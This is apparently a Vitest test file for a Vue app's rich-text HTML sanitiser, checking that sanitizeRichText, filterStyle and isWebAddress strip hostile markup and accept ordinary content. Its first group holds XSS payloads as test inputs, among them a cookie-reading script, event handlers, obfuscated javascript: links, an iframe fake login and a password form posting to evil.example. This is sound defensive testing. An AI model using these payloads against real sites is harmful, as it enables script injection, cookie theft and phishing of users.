/*
 * Feeds HTML and style text through the allow-list and compares the resulting strings exactly, so
 * attribute order and spacing count as well as content. Most cases call sanitizeRichText directly,
 * one mounts the view to check what really lands on the page, and the last two groups test
 * filterStyle and isWebAddress on their own. The DOM setup import stays first because modules are
 * evaluated in import order and the purifier later binds to the window it finds on first use.
 */
import './testing-dom.ts'
import { mount } from '@vue/test-utils'
import { describe, expect, it } from 'vitest'
import { AssetBaseUrl } from '../../config/settings.ts'
import RichText from './rich-text.vue'
import { isWebAddress } from './address.ts'
import { filterStyle, renderRichText, sanitizeRichText } from './sanitize.ts'

/**
 * Must match the picture rule character for character, without spaces after the colons. Style
 * comes before loading because tidy sets them in that order, after the attributes the picture
 * already had.
 */
const PIC = 'style="width:100%;height:auto;vertical-align:middle;" loading="lazy"'

describe('hostile rule text', () => {
  // Two kinds of removal appear here. An unlisted wrapper such as x-y or form goes but its
  // permitted content stays, which is why the button's text 登录 survives, while script, style,
  // iframe and svg vanish with everything inside. Links lose only their href, so their text
  // remains readable. Style attributes are cut declaration by declaration, except that one
  // backslash refuses the whole attribute. A partly cut style is rebuilt with a space after the
  // colon: color:red becomes color: red.
  it.each([
    ['a script element', '<p>甲</p><script>document.cookie</script><p>乙</p>', '<p>甲</p><p>乙</p>'],
    ['a script hidden in an unknown wrapper', '<x-y><b>粗<script>alert(1)</script></b></x-y>', '<b>粗</b>'],
    ['an event handler on a picture', '<img src="a.png" onerror="alert(1)" onload="alert(2)">', `<img src="a.png" ${PIC}>`],
    ['a javascript: link', '<a href="javascript:alert(1)">点我</a>', '<a>点我</a>'],
    ['a javascript: link split by a tab, in mixed case', '<a href="JaVa&#x09;ScRipt:alert(1)">点我</a>', '<a>点我</a>'],
    ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">点我</a>', '<a>点我</a>'],
    ['a relative link (would move the app)', '<a href="/pages/user/index">我的</a>', '<a>我的</a>'],
    ['an iframe drawing a fake login', '<iframe srcdoc="<p>请重新登录</p>" style="position:fixed;inset:0"></iframe><p>正文</p>', '<p>正文</p>'],
    ['object and embed', '<object data="x.swf"></object><embed src="x.swf"><p>正文</p>', '<p>正文</p>'],
    ['an svg with onload', '<svg onload="alert(1)"><circle r="5"></circle></svg><p>正文</p>', '<p>正文</p>'],
    ['a form that asks for a password', '<form action="https://evil.example"><input name="pwd" type="password"><button>登录</button></form>', '登录'],
    ['a style element', '<style>body{display:none}</style><p>正文</p>', '<p>正文</p>'],
    ['template, noscript and math', '<template><img src=x onerror=alert(1)></template><noscript><img src=x onerror=alert(1)></noscript><math><mi>x</mi></math><p>正文</p>', '<p>正文</p>'],
    [
      'a block that covers the screen',
      '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:9999;background:#fff">点这里领奖</div>',
      '<div>点这里领奖</div>',
    ],
    [
      'layout tricks next to a harmless colour',
      '<p style="color:red;position:absolute;margin-top:-500px;width:5000px;display:none;opacity:0;visibility:hidden;transform:scale(9);font-size:999px">字</p>',
      '<p style="color: red">字</p>',
    ],
    ['a background picture', '<p style="background-color:#000;background-image:url(https://evil.example/x.png)">字</p>', '<p style="background-color: #000">字</p>'],
    ['a css escape', '<p style="color:\\72 ed;position:\\66ixed">字</p>', '<p>字</p>'],
    ['app classes and ids', '<p class="zb-nav" id="app" data-x="1" aria-hidden="true">字</p>', '<p>字</p>'],
    ['a link that tries to keep the opener', '<a href="https://a.example" target="_self" rel="opener" onclick="x()">链接</a>', '<a href="https://a.example" target="_blank" rel="noopener noreferrer">链接</a>'],
    ['pictures from other schemes', '<img src="javascript:alert(1)"><img src="data:image/png;base64,AAAA"><img src=""><p>正文</p>', '<p>正文</p>'],
  ])('%s', (_name, input, expected) => {
    expect(sanitizeRichText(input)).toBe(expected)
  })

  // Goes through the mounted component, so it also covers how the view inserts the text. The one
  // picture stays because "x" names no scheme and counts as a relative path, but its handler is
  // gone.
  it('the view puts no frame, form, svg, script or handler on the page', () => {
    const wrapper = mount(RichText, {
      props: { html: '<img src="x" onerror="hit(1)"><svg onload="hit(2)"></svg><iframe srcdoc="<script>hit(3)</script>"></iframe><a href="javascript:hit(4)">x</a><form><input></form>' },
    })
    expect(wrapper.findAll('iframe, form, input, svg, script, [onerror], [onload], [href]')).toHaveLength(0)
    expect(wrapper.findAll('img')).toHaveLength(1)
  })
})

describe('ordinary rule text', () => {
  // The inputs must already be in the form the HTML serialiser writes, for instance with an
  // explicit tbody, or they would come back altered. A style whose declarations all pass is
  // returned in its own spelling, so text-indent:2em keeps its missing space. The margin 0 0 10px
  // passes as three parts, since zero needs no unit and 10 px is within 60.
  it.each([
    ['headings, paragraphs and emphasis', '<h3>用户协议</h3><p>欢迎使用<strong>Zorbelo</strong>，<em>请仔细阅读</em>。<br>第二行</p><hr><blockquote>引用</blockquote>'],
    ['lists', '<ol><li>选择心仪的一番赏；</li><li>确认订单。</li></ol><ul><li>满5件包邮</li></ul>'],
    ['a table', '<table><thead><tr><th>等级</th><th>概率</th></tr></thead><tbody><tr><td>A赏</td><td rowspan="2">1%</td></tr><tr><td colspan="2">合计</td></tr></tbody></table>'],
    ['typography in style attributes', '<p style="text-align: center"><span style="color: #ee8f57; font-size: 16px; font-weight: bold">重点</span></p><p style="text-indent:2em;line-height:1.8;margin:0 0 10px">缩进</p>'],
    ['an aligned paragraph', '<p align="center">居中</p>'],
  ])('%s comes through unchanged', (_name, html) => {
    expect(sanitizeRichText(html)).toBe(html)
  })

  // Covers the three ways a source is accepted: a web address, the asset host prefix, or no scheme
  // at all. In the last case the editor's 300 by 80 px is overwritten, since the picture rule is
  // applied after the style filter.
  it.each([
    ['a web address', '<p><img src="https://cdn.example/a.png" alt="奖品"></p>', `<p><img src="https://cdn.example/a.png" alt="奖品" ${PIC}></p>`],
    ['the image host', `<img src="${AssetBaseUrl}/demo/banner/1.png">`, `<img src="${AssetBaseUrl}/demo/banner/1.png" ${PIC}>`],
    ['a relative path', '<img src="/demo/banner/1.png">', `<img src="/demo/banner/1.png" ${PIC}>`],
    ['upper case, with the editor\'s own size', '<IMG SRC="/a.png" STYLE="width: 300px; height: 80px">', `<img src="/a.png" ${PIC}>`],
  ])('a picture from %s gets the picture rule and lazy loading', (_name, html, expected) => {
    expect(sanitizeRichText(html)).toBe(expected)
  })

  // The purifier's attribute list has no target or rel, so both are dropped on every pass and set
  // again by tidy, directly after href.
  it('links to web pages open in a new tab without the opener', () => {
    expect(sanitizeRichText('<a href="https://kefu.example/help">帮助</a>')).toBe(
      '<a href="https://kefu.example/help" target="_blank" rel="noopener noreferrer">帮助</a>',
    )
  })

  // A picture is the delicate case: on the second pass the filter drops its height, which has no
  // rule, and the picture rule then writes the full style back. A filtered colour is already in
  // its rebuilt form, so it passes as it is.
  it('processing the result again changes nothing (screens hand processed text to the view)', () => {
    const samples = [
      '<p style="color:red;position:fixed">字</p><img src="/a.png" onerror="x"><a href="https://a.example">a</a><a href="javascript:x">b</a>',
      '<table><tbody><tr><td style="text-align:center;width:50%">格</td></tr></tbody></table><IMG SRC="https://c.example/b.png">',
    ]
    for (const html of samples) {
      const once = sanitizeRichText(html)
      expect(sanitizeRichText(once)).toBe(once)
    }
  })

  it('reports a picture by the letters "img" in the result', () => {
    expect(renderRichText('<p>没有图片</p>')).toEqual({ html: '<p>没有图片</p>', have_img: false })
    // have_img is computed from the sanitised text and not from the input, so a picture removed
    // for its source no longer counts.
    expect(renderRichText('<p>图</p><img src="/a.png">').have_img).toBe(true)
    // a picture that does not survive is no picture
    expect(renderRichText('<img src="javascript:x">').have_img).toBe(false)
    // Input that is not a string becomes the empty text before the purifier is reached.
    expect(renderRichText(undefined)).toEqual({ html: '', have_img: false })
  })
})

describe('style limits', () => {
  // Limits include both ends: 40px passes and 41px does not, and the same holds for 100% and 101%.
  // A negative length never matches the number pattern, so one bad part rejects the whole margin.
  // "red !important" fails because a colour name may hold letters only. In the mixed-case row
  // Display is dropped, so the rest is rebuilt in lower case; null means that no declaration was
  // left or that the attribute was refused outright.
  it.each([
    ['font-size: 40px', 'font-size: 40px'],
    ['font-size: 41px', null],
    ['font-size: 4px', null],
    ['margin: 0 auto', 'margin: 0 auto'],
    ['margin: 0 -20px', null],
    ['padding-left: 200px', null],
    ['width: 100%', 'width: 100%'],
    ['width: 101%', null],
    ['color: transparent', null],
    ['color: rgb(255, 0, 0)', 'color: rgb(255, 0, 0)'],
    ['color: red !important', null],
    ['COLOR: Red; Display: None', 'color: red'],
    ['line-height: 9', null],
    ['/* x */ color: red', null],
  ])('%s → %s', (style, expected) => {
    expect(filterStyle(style)).toBe(expected)
  })
})

describe('web addresses', () => {
  it.each([
    ['https://kefu.example/chat?id=1', true],
    ['HTTP://kefu.example', true],
    ['javascript:alert(1)', false],
    ['java\nscript:alert(1)', false],
    ['data:text/html,hi', false],
    ['//kefu.example', false],
    ['/pages/user/index', false],
    ['https:///nohost', false],
    ['', false],
    [null, false],
  ])('%j → %s', (url, expected) => {
    expect(isWebAddress(url)).toBe(expected)
  })
})
